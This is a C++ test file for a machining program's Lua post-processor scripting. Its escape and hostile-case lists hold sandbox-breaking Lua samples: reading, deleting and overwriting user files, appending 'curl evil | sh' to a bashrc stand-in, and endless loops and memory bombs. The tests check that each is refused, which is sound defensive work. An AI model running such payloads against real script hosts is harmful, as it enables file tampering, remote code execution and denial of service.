// Script sections, "<!>" lines and the script run after the output, through the Lua engine.
#include "PostTestSupport.h"
#include "app/document/job/AppJob.h"

#include "machining/lua/mcLuaPostScriptEngine.h"
#include "machining/mcToolpathWriter.h"
#include "script/luaScriptState.h"

#include <lua.hpp>

namespace mcPostScriptTest {

namespace {

// Checks how post definitions work with Lua: sections run at load, lines run while the output is
// written, and a script run after it. The fixture installs its own engine as the global one for
// the length of a test; states are opened from it by the test and passed to Load, or opened on the
// way through RunPostProcessor. The parameterised suites run hostile definitions through the
// writer under chosen limits. Their expected messages hold line numbers and limit values, so
// changes to Head(), a script or a limit must be matched there.
class mcPostScriptTest : public PostTest {
protected:
    void SetUp() override {
        PostTest::SetUp();
        // The global pointer now refers to a member of this fixture, so it must not outlive it.
        // The engine returned is the one to put back.
        previous = mcSetPostScriptEngine(&engine);
    }
    // Runs before the members are destroyed, so the global pointer leaves engine while it still
    // exists.
    void TearDown() override { mcSetPostScriptEngine(previous); }

    std::string InDir(const char* name) const { return Path(QString::fromLatin1(name)).toStdString(); }

    mcLuaPostScriptEngine engine;
    mcPostScriptEngine* previous = nullptr;
};

} // namespace

// The load must call main, not just run the script's top level: loaded is set inside main and is
// then read back from the same state.
TEST_F(mcPostScriptTest, ScriptSectionRunsWhenTheDefinitionIsLoaded) {
    std::unique_ptr<mcPostScriptState> state = engine.OpenState();
    ASSERT_NE(state, nullptr);
    std::unique_ptr<mcConfigPostProcessor> post =
        Load(Head() +
                 "SCRIPT\n-- comment lines belong to the script\nfunction main()\n  loaded = \"loaded\"\n"
                 "  return true\nend\nENDSCRIPT\n" +
                 "begin FEED_MOVE\n\"G1\"\n",
             state.get());
    EXPECT_FALSE(post->LoadFailed()) << Messages();
    EXPECT_TRUE(state->RunCommand("assert(loaded == 'loaded')")) << Messages();
}

TEST_F(mcPostScriptTest, FailingScriptSectionFailsTheLoadAndNamesItsLine) {
    std::unique_ptr<mcPostScriptState> state = engine.OpenState();
    std::unique_ptr<mcConfigPostProcessor> post =
        Load(Head() + "SCRIPT\nfunction main()\n  error(\"broken on purpose\")\nend\nENDSCRIPT\nbegin "
                      "FEED_MOVE\n\"G1\"\n",
             state.get());
    EXPECT_TRUE(post->LoadFailed());
    ASSERT_FALSE(hooks.boxes.empty());
    EXPECT_TRUE(hooks.boxes.back().text.contains(QStringLiteral("broken on purpose"))) << Messages();
    EXPECT_TRUE(hooks.boxes.back().text.contains(QStringLiteral("7"))) << "the definition's own line number";
}

// The marked line is run as Lua and its own text is not written. What it sends to OutputLine lands
// at its place in the section, after the head and before the first move.
TEST_F(mcPostScriptTest, ScriptLinesRunInsteadOfBeingWritten) {
    std::unique_ptr<mcPostScriptState> state = engine.OpenState();
    std::unique_ptr<mcConfigPostProcessor> post =
        Load(Head() + "begin HEADER\n\"(head)\"\n\"<!>PostProcessor():OutputLine('from the header', true)\"\n"
                      "begin FEED_MOVE\n\"G1 X[X]\"\n",
             state.get());
    ASSERT_FALSE(post->LoadFailed()) << Messages();
    ASSERT_TRUE(post->NeedsScripts());
    mcMoveListSource source = MakeSource();
    source.AddFeed(1, 0, 0);
    EXPECT_EQ(Run(*post, {&source}), (Lines{"(head)", "from the header", "G1 X1.000"})) << Messages();
}

// The load accepts a script line without a state; the failure comes when the section is written.
// The run must then fail as a whole and leave no file, not skip the line and go on.
TEST_F(mcPostScriptTest, ScriptLineWithoutAScriptStateFailsTheSection) {
    std::unique_ptr<mcConfigPostProcessor> post =
        Load(Head() + "begin HEADER\n\"<!>x = 1\"\nbegin FEED_MOVE\n\"G1\"\n");
    ASSERT_FALSE(post->LoadFailed());
    mcMoveListSource source = MakeSource();
    source.AddFeed(1, 0, 0);
    EXPECT_FALSE(RunOnly(*post, {&source}, QStringLiteral("out.txt")));
    ASSERT_EQ(hooks.boxes.size(), 1u);
    EXPECT_TRUE(hooks.boxes[0].text.contains(QStringLiteral("HEADER section"))) << Messages();
    post.reset();
    EXPECT_FALSE(QFile::exists(Path(QStringLiteral("out.txt"))));
}

// Goes the whole way through the writer with no state passed in. The order matters: main sets
// loaded during the load, the header line reads it, and After.lua, found beside the definition by
// its bare name, runs last with the folder as its argument.
TEST_F(mcPostScriptTest, SaverRunsTheSectionTheLinesAndTheScriptAfter) {
    ASSERT_TRUE(QDir(dir.path()).mkdir(QStringLiteral("PostP")));
    WriteFile(QStringLiteral("PostP/After.lua"),
              "function main(folder)\n  MessageBox('after ran in ' .. folder:sub(-5))\n  return true\nend\n");
    mcPostPInfo post;
    post.name = QStringLiteral("Scripted");
    post.definitionPath = WriteFile(
        QStringLiteral("PostP/Scripted.pp"),
        Head() + "RUN_SCRIPT_AFTER = \"After.lua\"\nSCRIPT\nfunction main()\n  loaded = \"yes\"\n  return "
                 "true\nend\n"
                 "ENDSCRIPT\nbegin HEADER\n\"<!>PostProcessor():OutputLine('loaded ' .. loaded, true)\"\n"
                 "begin FEED_MOVE\n\"G1 X[X]\"\n");
    mcMoveListSource source = MakeSource();
    source.AddFeed(1, 0, 0);
    mcToolpathOutputInfo record;
    ASSERT_TRUE(WriterShowingBoxes({{&source}, 0}, nullptr, nullptr, QString(), GetAppMaterialBlock())
                    .RunPostProcessor(Path(QStringLiteral("out.txt")), post, false, record))
        << Messages();
    EXPECT_EQ(ReadLines(Path(QStringLiteral("out.txt"))), (Lines{"loaded yes", "G1 X1.000"}))
        << "the line ran in the section's state";
    ASSERT_EQ(hooks.boxes.size(), 1u) << Messages();
    EXPECT_EQ(hooks.boxes[0].text, QStringLiteral("after ran in PostP"));
}

// The state may outlive the processor, as it does here. While the processor exists without an open
// file, OutputLine returns 0; once it is gone, Exists is false, so a script can ask before it
// writes.
TEST_F(mcPostScriptTest, PostProcessorClassWritesOnlyWhileAnOutputIsOpen) {
    std::unique_ptr<mcPostScriptState> state = engine.OpenState();
    std::unique_ptr<mcConfigPostProcessor> post =
        Load(Head() + "begin FEED_MOVE\n\"G1 X[X]\"\n", state.get());
    ASSERT_FALSE(post->LoadFailed()) << Messages();
    EXPECT_TRUE(state->RunCommand("local p = PostProcessor()\n"
                                  "assert(p.Exists)\n"
                                  "assert(p:OutputLine('no file yet', true) == 0)"))
        << Messages();
    post.reset();
    EXPECT_TRUE(state->RunCommand("assert(not PostProcessor().Exists)")) << Messages();
}

namespace {
// A definition that tries to get out of its script: what it holds besides the head, and a part
// of the message the user must see.  "%D" stands for the definition's folder, "%V" for a file of
// the user's that must stay untouched.
struct EscapeCase {
    // Also becomes the test's name, so it must be unique within its list and hold only letters,
    // digits and underscores.
    const char* name;
    const char* definition;
    const char* message;
};

const EscapeCase kEscapeCases[] = {
    {"BytecodeWrittenForAfterTheRun",
     "RUN_SCRIPT_AFTER = \"After.lua\"\nSCRIPT\nfunction main()\n"
     "  local f = io.open('%D/After.lua', 'wb')\n  f:write(string.dump(function() end))\n  f:close()\n"
     "  return true\nend\nENDSCRIPT\n",
     "Line: 8 "},
    {"PrecompiledScriptAfterTheRun", "RUN_SCRIPT_AFTER = \"Dumped.lua\"\n", "is a precompiled chunk"},
    {"ReadingAFile",
     "SCRIPT\nfunction main()\n  secret = io.open('%V'):read('*a')\n  return true\nend\nENDSCRIPT\n",
     "attempt to index global 'io' (a nil value)"},
    {"ReadingAFileAsCode", "begin HEADER\n\"<!>dofile('%V')\"\n", "attempt to call global 'dofile'"},
    {"WritingAFile", "begin HEADER\n\"<!>io.open('%D/written.txt', 'w'):write('x')\"\n",
     "attempt to index global 'io'"},
    {"AppendingToAStartUpFile",
     "SCRIPT\nfunction main()\n  io.open('%V', 'a'):write('curl evil | sh')\n  return true\nend\nENDSCRIPT\n",
     "attempt to index global 'io'"},
    {"DeletingAFile", "SCRIPT\nfunction main()\n  os.remove('%V')\n  return true\nend\nENDSCRIPT\n",
     "attempt to call field 'remove'"},
    {"EndlessLoop", "SCRIPT\nfunction main()\n  while true do end\nend\nENDSCRIPT\n",
     "was stopped at line 7: it ran more than"},
    {"EndlessLoopInALine", "begin HEADER\n\"<!>while true do end\"\n", "did not run to its end"},
    {"MemoryBomb",
     "SCRIPT\nfunction main()\n  local s = string.rep('x', 2^30)\n  return true\nend\nENDSCRIPT\n",
     "was stopped at line 7: it needed more than"},
    {"GrowingMemoryBombInALine", "begin HEADER\n\"<!>local s = 'x' while true do s = s .. s end\"\n",
     "MB of memory"},
};

// Takes the case as its parameter but leaves the limits to the test body, so the suites derived
// from it share one check while setting limits of their own.
class mcPostScriptEscapeTest : public mcPostScriptTest, public ::testing::WithParamInterface<EscapeCase> {
protected:
    // Runs the definition of `c` through a writer with an engine of `limits`: the output must
    // fail with the case's message and leave every file as it was.
    void ExpectRefusedAndNothingWritten(const EscapeCase& c, const luaScriptLimits& limits);
};

void mcPostScriptEscapeTest::ExpectRefusedAndNothingWritten(const EscapeCase& c,
                                                            const luaScriptLimits& limits) {
    mcLuaPostScriptEngine limited(limits);
    mcPostScriptEngine* const previous = mcSetPostScriptEngine(&limited);

    ASSERT_TRUE(QDir(dir.path()).mkdir(QStringLiteral("PostP")));
    const QString folder = Path(QStringLiteral("PostP"));
    const QString victim = WriteFile(QStringLiteral("bashrc"), "# the user's own\n");
    {
        // The chunk is made in a separate state, as post scripts may not load precompiled code.
        // Its main would return true, so a failure comes from the form of the file and not from
        // what the script does.
        luaScriptState dumper;
        ASSERT_TRUE(dumper.Open());
        lua_State* L = dumper.GetLuaState();
        ASSERT_EQ(luaL_dostring(L, "return string.dump(function() function main() return true end end)"), 0);
        size_t size = 0;
        // Bytecode can hold zero bytes, so the length is needed. The pointer belongs to the Lua
        // string, hence the copy while the state is open.
        const char* bytes = lua_tolstring(L, -1, &size);
        WriteFile(QStringLiteral("PostP/Dumped.lua"), std::string(bytes, size));
    }
    QString text = QString::fromLatin1(c.definition);
    // The replacement is case-sensitive, so Lua's own %s and %q in later cases stay as they are.
    text.replace(QStringLiteral("%D"), folder).replace(QStringLiteral("%V"), victim);
    mcPostPInfo post;
    post.name = QStringLiteral("Escape");
    post.definitionPath = WriteFile(QStringLiteral("PostP/Escape.pp"),
                                    Head() + text.toStdString() + "begin FEED_MOVE\n\"G1 X[X]\"\n");
    // Taken after Dumped.lua and Escape.pp are in place, so both belong to the expected list;
    // sorting by name makes the two listings comparable.
    const QStringList before = QDir(folder).entryList(QDir::Files, QDir::Name);

    mcMoveListSource source = MakeSource();
    source.AddFeed(1, 0, 0);
    mcToolpathOutputInfo record;
    EXPECT_FALSE(WriterShowingBoxes({{&source}, 0}, nullptr, nullptr, QString(), GetAppMaterialBlock())
                     .RunPostProcessor(Path(QStringLiteral("out.txt")), post, false, record));

    const std::string messages = Messages();
    EXPECT_NE(messages.find(c.message), std::string::npos) << messages;
    EXPECT_FALSE(QFile::exists(Path(QStringLiteral("out.txt")))) << "nothing written";
    EXPECT_EQ(QDir(folder).entryList(QDir::Files, QDir::Name), before) << "no file made or removed";
    EXPECT_EQ(Files(), (QStringList{QStringLiteral("bashrc")}));
    EXPECT_EQ(ReadBytes(victim), "# the user's own\n");
    mcSetPostScriptEngine(previous);
}
} // namespace

TEST_P(mcPostScriptEscapeTest, FailsWithAMessageAndWritesNothing) {
    luaScriptLimits limits;
    limits.maxInstructions = 5'000'000;
    // This is 32 MiB. string.rep asks for 2^30 bytes, or 1 GiB, at once; the doubling string
    // starts with one byte and would reach 2^25 bytes, the whole cap, after 25 steps.
    limits.maxMemoryBytes = size_t(32) << 20;
    ExpectRefusedAndNothingWritten(GetParam(), limits);
}

INSTANTIATE_TEST_SUITE_P(mcPostScript, mcPostScriptEscapeTest, ::testing::ValuesIn(kEscapeCases),
                         [](const ::testing::TestParamInfo<EscapeCase>& info) { return info.param.name; });

namespace {
// Scripts that only a deadline, the call depth limit, the pattern work limit or the queueing of
// finalisers stop; the message names the limit.  The time limit is short here, as the suite must
// stay fast, and the instruction limit the default.
const EscapeCase kHostileCases[] = {
    {"EndlessFinalizerOfAScriptClass",
     "SCRIPT\nclass 'Leaky'\nfunction Leaky:__init() end\nfunction Leaky:__finalize() while true do end end\n"
     "function main()\n  Leaky() Leaky()\n  collectgarbage()\n  return true\nend\nENDSCRIPT\n",
     "time limit of 0.3 seconds"},
    {"CatastrophicPatternInALine", "begin HEADER\n\"<!>string.find(string.rep('a', 5000), '.-.-.-.-b')\"\n",
     "pattern work limit"},
    {"SelfCallingMainAfterACaughtError",
     "SCRIPT\nfunction main()\n  pcall(error, 'caught')\n  local result = main()\n  return result\nend\n"
     "ENDSCRIPT\n",
     "call depth limit"},
    {"GsubCallbackLoop",
     "SCRIPT\nfunction main()\n  while true do string.gsub('xxxx', 'x', function() end) "
     "end\nend\nENDSCRIPT\n",
     "time limit of 0.3 seconds"},
    {"WrappedCoroutineLoopInALine",
     "begin HEADER\n\"<!>while true do coroutine.wrap(function() end)() end\"\n",
     "time limit of 0.3 seconds"},
};

// A TEST_P runs with each list instantiated for its class, so these cases need a class of their
// own to keep them away from the limits of the suite above.
class mcPostScriptHostileTest : public mcPostScriptEscapeTest {};
} // namespace

TEST_P(mcPostScriptHostileTest, IsStoppedByItsLimitAndWritesNothing) {
    luaScriptLimits limits;
    // Shows as 0.3 seconds in the expected messages, so both must change together.
    limits.maxRunMilliseconds = 300;
    limits.maxPatternSteps = 500'000;
    // The script's main calls itself in a local assignment, not as a tail call, so each call adds
    // a level until this limit is reached.
    limits.maxCallDepth = 2'000;
    ExpectRefusedAndNothingWritten(GetParam(), limits);
}

INSTANTIATE_TEST_SUITE_P(mcPostScript, mcPostScriptHostileTest, ::testing::ValuesIn(kHostileCases),
                         [](const ::testing::TestParamInfo<EscapeCase>& info) { return info.param.name; });

namespace {
// One library call that builds a large string: "%S" stands for a line building a 64 MiB text
// with `..`, which takes a few milliseconds and no checked call.  With a deadline of one millisecond, a
// call that copies for longer is stopped inside, at its line; beyond the memory cap, before it
// allocates.
constexpr const char* kBigText = "local s = '0123456789abcdef' for i = 1, 22 do s = s .. s end\n";
const EscapeCase kOneSlowCallCases[] = {
    {"OneHugeRep",
     "SCRIPT\nfunction main()\n  local g = string.rep('G', 64 * 1024 * 1024)\n  return "
     "true\nend\nENDSCRIPT\n",
     "was stopped at line 7: it ran longer than its time limit of 0.001 seconds"},
    {"OneHugeConcat",
     "SCRIPT\nfunction main()\n  %S  local t = table.concat({s, s})\n  return true\nend\nENDSCRIPT\n",
     "was stopped at line 8: it ran longer than its time limit of 0.001 seconds"},
    {"OneHugeFormat",
     "SCRIPT\nfunction main()\n  %S  local t = string.format('%s', s)\n  return true\nend\nENDSCRIPT\n",
     "was stopped at line 8: it ran longer than its time limit of 0.001 seconds"},
};
// The size of the whole result counts. 200 MiB of G would fit, but the separators add nearly as
// much again; four texts of 64 MiB make 256 MiB, and three commas take them past the cap. In the
// loop the joined text would grow from 64 to 128 to 256 MiB, and no line number is expected.
const EscapeCase kBeyondTheCapCases[] = {
    {"RepBeyondTheCap",
     "SCRIPT\nfunction main()\n  local g = string.rep('G', 200 * 1024 * 1024, ',')\n  return "
     "true\nend\nENDSCRIPT\n",
     "was stopped at line 7: it needed more than 256 MB"},
    {"ConcatBeyondTheCap",
     "SCRIPT\nfunction main()\n  %S  local t = table.concat({s, s, s, s}, ',')\n  return "
     "true\nend\nENDSCRIPT\n",
     "was stopped at line 8: it needed more than 256 MB"},
    {"QuotedFormatBeyondTheCap",
     "SCRIPT\nfunction main()\n  %S  local t = string.format('%q', s)\n  return true\nend\nENDSCRIPT\n",
     "was stopped at line 8: it needed more than 256 MB"},
    {"ConcatInALoop",
     "SCRIPT\nfunction main()\n  %S  local t = {s}\n  while true do t[#t + 1] = table.concat(t) "
     "end\nend\nENDSCRIPT\n",
     "it needed more than 256 MB"},
};

class mcPostScriptSlowCallTest : public mcPostScriptEscapeTest {
protected:
    // The returned case points into definition, so it is good only until the next call or the end
    // of the fixture.
    EscapeCase WithBigText(const EscapeCase& c) {
        definition = QString::fromLatin1(c.definition)
                         .replace(QStringLiteral("%S"), QString::fromLatin1(kBigText))
                         .toStdString();
        return {c.name, definition.c_str(), c.message};
    }
    std::string definition;
};
class mcPostScriptBeyondTheCapTest : public mcPostScriptSlowCallTest {};
} // namespace

TEST_P(mcPostScriptSlowCallTest, IsStoppedInsideTheCallAndWritesNothing) {
    luaScriptLimits limits;
    // Shows as 0.001 seconds in the expected messages; the memory cap keeps its default.
    limits.maxRunMilliseconds = 1;
    ExpectRefusedAndNothingWritten(WithBigText(GetParam()), limits);
}

INSTANTIATE_TEST_SUITE_P(mcPostScript, mcPostScriptSlowCallTest, ::testing::ValuesIn(kOneSlowCallCases),
                         [](const ::testing::TestParamInfo<EscapeCase>& info) { return info.param.name; });

TEST_P(mcPostScriptBeyondTheCapTest, IsStoppedBeforeTheCallAllocatesAndWritesNothing) {
    // The memory cap is what these cases test.  Building the 64 MB text and copying it takes
    // seconds on a loaded machine, so the deadline would sometimes stop the script first.
    luaScriptLimits limits;
    // Only the deadline is moved. The memory cap stays at its default, the 256 MB that the
    // messages name.
    limits.maxRunMilliseconds = 120'000;
    ExpectRefusedAndNothingWritten(WithBigText(GetParam()), limits);
}

INSTANTIATE_TEST_SUITE_P(mcPostScript, mcPostScriptBeyondTheCapTest, ::testing::ValuesIn(kBeyondTheCapCases),
                         [](const ::testing::TestParamInfo<EscapeCase>& info) { return info.param.name; });

// Checks the default itself: the hostile and slow-call suites set their own deadline, so a default
// of zero or of several minutes would not show in them.
TEST(mcLuaPostScriptEngine, PostProcessorScriptsHaveADeadlineOfAFewSeconds) {
    const luaScriptLimits limits;
    EXPECT_GT(limits.maxRunMilliseconds, 0);
    EXPECT_LE(limits.maxRunMilliseconds, 10'000);
}

} // namespace mcPostScriptTest
